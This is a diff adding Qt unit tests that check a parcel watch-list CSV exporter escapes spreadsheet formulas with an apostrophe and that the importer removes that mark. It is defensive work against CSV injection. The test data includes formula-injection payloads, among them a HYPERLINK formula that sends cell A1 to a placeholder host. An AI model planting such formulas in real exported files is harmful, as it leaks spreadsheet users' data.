@@ -40,6 +40,8 @@ class TestWatchCsv : public QObject {
 
 private slots:
     void exportBytes();
+    void formulasStayText_data();
+    void formulasStayText();
     void roundTripThroughTheStore_data();
     void roundTripThroughTheStore();
     void readBack_data();
@@ -75,6 +77,50 @@ void TestWatchCsv::exportBytes() {
     QCOMPARE(WatchCsv({}), kHeader);
 }
 
+// A cell a spreadsheet would run as a formula is marked as text, whoever
+// wrote it: the user's name or the service's place.
+void TestWatchCsv::formulasStayText_data() {
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<QString>("place");
+    QTest::addColumn<QByteArray>("line");
+    QTest::newRow("a formula in the name")
+        << "=HYPERLINK(\"http://x/?\"&A1;\"клик\")"
+        << "Москва"
+        << QByteArray(
+               "RA644000005RU;\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"клик\"\")\";;;Москва;;;");
+    QTest::newRow("plus and minus") << "+7 999"
+                                    << "-1+1" << QByteArray("RA644000005RU;'+7 999;;;'-1+1;;;");
+    QTest::newRow("at and tab") << "@SUM(A1)"
+                                << "\tМосква"
+                                << QByteArray("RA644000005RU;'@SUM(A1);;;'\tМосква;;;");
+    QTest::newRow("a carriage return first")
+        << "\rстрока"
+        << "" << QByteArray("RA644000005RU;\"'\rстрока\";;;;;;");
+    // Apostrophes already there get one more, so the reader takes off one.
+    QTest::newRow("apostrophes before a formula")
+        << "'=1+1"
+        << "''-5" << QByteArray("RA644000005RU;''=1+1;;;'''-5;;;");
+    QTest::newRow("an apostrophe before text stays as it is")
+        << "'Иванов"
+        << "a=b" << QByteArray("RA644000005RU;'Иванов;;;a=b;;;");
+}
+
+void TestWatchCsv::formulasStayText() {
+    QFETCH(QString, name);
+    QFETCH(QString, place);
+    QFETCH(QByteArray, line);
+    WatchItem item;
+    item.number = "RA644000005RU";
+    item.name = name;
+    if (!place.isEmpty()) {
+        item.lastEvent = WatchEvent{};
+        item.lastEvent->placeName = place;
+    }
+    const QByteArray csv = WatchCsv({item});
+    QVERIFY(csv.startsWith(kHeader));
+    QCOMPARE(csv.sliced(kHeader.size()), line + "\r\n");
+}
+
 // Export then import into an empty list gives the same numbers and names.
 void TestWatchCsv::roundTripThroughTheStore_data() {
     QTest::addColumn<QList<NewWatchItem>>("items");
@@ -91,6 +137,13 @@ void TestWatchCsv::roundTripThroughTheStore_data() {
                                {"14500031000008", "только\rвозврат каретки"}};
     QTest::newRow("Cyrillic, tabs and a number in the name")
         << QList<NewWatchItem>{{"RA644000005RU", "Ёжик\tв тумане, RA123456785RU"}};
+    QTest::newRow("formulas and apostrophes")
+        << QList<NewWatchItem>{{"RA644000005RU", "=HYPERLINK(\"http://x\";\"x\")"},
+                               {"80082245123450", "'=1+1"},
+                               {"40000000000015", "''-минус"},
+                               {"14500031000008", "'Иванов"},
+                               {"RA123456785RU", "\t@\r\n"},
+                               {"RA644000014RU", "'"}};
 }
 
 void TestWatchCsv::roundTripThroughTheStore() {
@@ -147,6 +200,13 @@ void TestWatchCsv::readBack_data() {
         << QList<ScannedNumber>{{"RA644000005RU", "Иванов 5\" монитор", true},
                                 {"80082245123450", "Петров", true},
                                 {"RA644000014RU", "Сидоров", true}};
+    // Exactly the mark the export adds comes off; other apostrophes stay.
+    QTest::newRow("names marked as text")
+        << header + "\r\nRA644000005RU;'=1+1;;;;;;\r\n80082245123450;''-5;;;;;;\r\n"
+                    "RA644000014RU;'Иванов;;;;;;\r\n"
+        << QList<ScannedNumber>{{"RA644000005RU", "=1+1", true},
+                                {"80082245123450", "'-5", true},
+                                {"RA644000014RU", "'Иванов", true}};
     QTest::newRow("another header: numbers in the text")
         << QByteArray("Номер;Имя\r\nRA644000005RU;Иванов\r\n")
         << QList<ScannedNumber>{{"RA644000005RU", "Иванов", true}};
